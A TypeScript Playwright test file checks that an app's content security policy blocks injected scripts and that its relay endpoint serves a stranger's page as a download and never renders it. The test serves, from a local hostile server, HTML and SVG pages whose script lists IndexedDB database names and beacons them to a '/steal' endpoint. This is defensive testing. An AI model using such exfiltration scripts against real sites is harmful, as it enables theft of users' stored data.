import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { loadServerConfig } from '@tovy/server/config';
import { DeviceIdCipher } from '@tovy/server/crypto';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { launchBrowser, newPage, type RunningApp, startApp } from './harness.ts';

let app: RunningApp;
let browser: Browser;
let hostile: http.Server;
let hostileUrl: string;
/** Beacons the hostile page's script sent home, as their query strings. */
const stolen: string[] = [];

// A stranger's page: its script looks for the app's databases and sends what it found home.
const thief = (home: string) => `(async () => {
  let found = '';
  try { found = (await indexedDB.databases()).map((d) => d.name).join(','); } catch (e) { found = 'error'; }
  new Image().src = '${home}/steal?from=' + encodeURIComponent(location.origin) + '&dbs=' + encodeURIComponent(found);
})();`;

beforeAll(async () => {
  hostile = http.createServer((req, res) => {
    const u = new URL(req.url ?? '/', 'http://x');
    if (u.pathname === '/steal') {
      stolen.push(u.search);
      res.writeHead(204);
      return res.end();
    }
    const script = thief(hostileUrl);
    const kind = u.searchParams.get('kind');
    if (kind === 'svg') {
      res.writeHead(200, { 'content-type': 'image/svg+xml' });
      return res.end(`<svg xmlns="http://www.w3.org/2000/svg"><script>${script}</script></svg>`);
    }
    res.writeHead(200, kind === 'untyped' ? {} : { 'content-type': 'text/html; charset=utf-8' });
    res.end(`<!doctype html><html><body><script>${script}</script></body></html>`);
  });
  await new Promise<void>((r) => hostile.listen(0, '127.0.0.1', r));
  hostileUrl = `http://127.0.0.1:${(hostile.address() as AddressInfo).port}`;
  app = await startApp({ relayAllow: [new URL(hostileUrl).host] });
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser?.close();
  await app?.close();
  await new Promise((r) => hostile?.close(r));
});

const visibleRoute = (page: Page) => page.locator('.tovy-page:not([hidden])').getAttribute('data-route');
const onRoute = (page: Page, route: string) =>
  expect.poll(() => visibleRoute(page), { timeout: 20_000 }).toBe(route);

/** Content-policy violations the page reports, and those the browser logs (workers' too). */
function violations(page: Page): string[] {
  const seen: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) seen.push(m.text());
  });
  void page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      console.error(`Content Security Policy violation: ${e.violatedDirective} ${e.blockedURI}`);
    });
  });
  return seen;
}

async function fill(page: Page, testId: string, text: string) {
  await page.getByTestId(testId).click();
  const input = page.getByTestId('fullscreen-input');
  await input.fill(text);
  await page.keyboard.press('Enter');
  await input.waitFor({ state: 'detached' });
}

describe('the app under its content policy', () => {
  test('starts, stores a synced catalogue in its database and runs no script the policy blocks', async () => {
    const page = await newPage(browser);
    const blocked = violations(page);
    const answer = await page.goto(app.url);
    expect(answer?.headers()['content-security-policy']).toContain("'wasm-unsafe-eval'");
    await onRoute(page, '/homeScreen');
    // The policy is in force, and a breach of it would be seen: a script put in by hand does not run.
    const ran = await page.evaluate(() => {
      const el = document.createElement('script');
      el.textContent = 'window.__injected = true';
      document.head.append(el);
      return (window as unknown as { __injected?: boolean }).__injected === true;
    });
    expect(ran).toBe(false);
    // Both reports of it: the browser's own and the page's violation event.
    await expect
      .poll(() => blocked.some((v) => v.startsWith('Content Security Policy violation')))
      .toBe(true);
    await expect.poll(() => blocked.some((v) => v.includes('violates the following'))).toBe(true);
    blocked.length = 0;
    // A full account: the films card downloads the catalogue into the wasm database.
    await page.getByTestId('home-card-playlist').click();
    await onRoute(page, '/playlistScreen');
    await page.getByTestId('playlist-add-card').click();
    await onRoute(page, '/landingScreen');
    await page.getByTestId('landing-login-card').click();
    await onRoute(page, '/loginScreen');
    await fill(page, 'login-field-name', 'Films');
    await fill(page, 'login-field-username', 'demo');
    await fill(page, 'login-field-password', 'demo');
    await fill(page, 'login-field-url', app.url);
    await page.getByTestId('login-save').click();
    await onRoute(page, '/homeScreen');
    await page.getByTestId('home-card-movies').click();
    await onRoute(page, '/moviesScreen');
    // After a reload the films open from the database at once, without a download.
    await page.reload();
    await onRoute(page, '/homeScreen');
    const downloads: string[] = [];
    page.on('request', (r) => {
      if (r.url().includes('get_vod_streams')) downloads.push(r.url());
    });
    await page.getByTestId('home-card-movies').click();
    await onRoute(page, '/moviesScreen');
    expect(downloads).toEqual([]);
    expect(blocked.join('\n')).toBe('');
    expect(page.errors).toEqual([]);
  });
});

describe('a stranger’s page through the relay', () => {
  test('never opens as a page of the app, so its script cannot reach the app’s storage', async () => {
    const page = await newPage(browser);
    await page.goto(app.url);
    await onRoute(page, '/homeScreen');
    // The app's storage holds the credentials now.
    expect(await page.evaluate(async () => (await indexedDB.databases()).map((d) => d.name))).toContain(
      'tovy-secure',
    );
    // The attacker's own token: anyone can register a device.
    const cipher = new DeviceIdCipher(loadServerConfig().aesKey);
    const res = await fetch(`${app.url}/api/device-check`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ device_id: cipher.encrypt('attacker'), platform: 'android', version: '1' }),
    });
    const { token } = (await res.json()) as { token: string };
    for (const kind of ['html', 'svg', 'untyped']) {
      const link = `${app.url}/relay?url=${encodeURIComponent(`${hostileUrl}/page?kind=${kind}`)}&t=${token}`;
      // Opened like a link in a chat: the browser saves it as a file instead of showing it.
      const download = page.waitForEvent('download');
      await page.goto(link).catch(() => undefined);
      await (await download).cancel();
    }
    // The same page opened from its own origin does run and call home: the script works.
    await page.goto(`${hostileUrl}/page?kind=html`);
    await expect.poll(() => stolen.length).toBeGreaterThan(0);
    expect(stolen.every((q) => q.includes(encodeURIComponent(hostileUrl)) && !q.includes('tovy'))).toBe(true);
  });
});
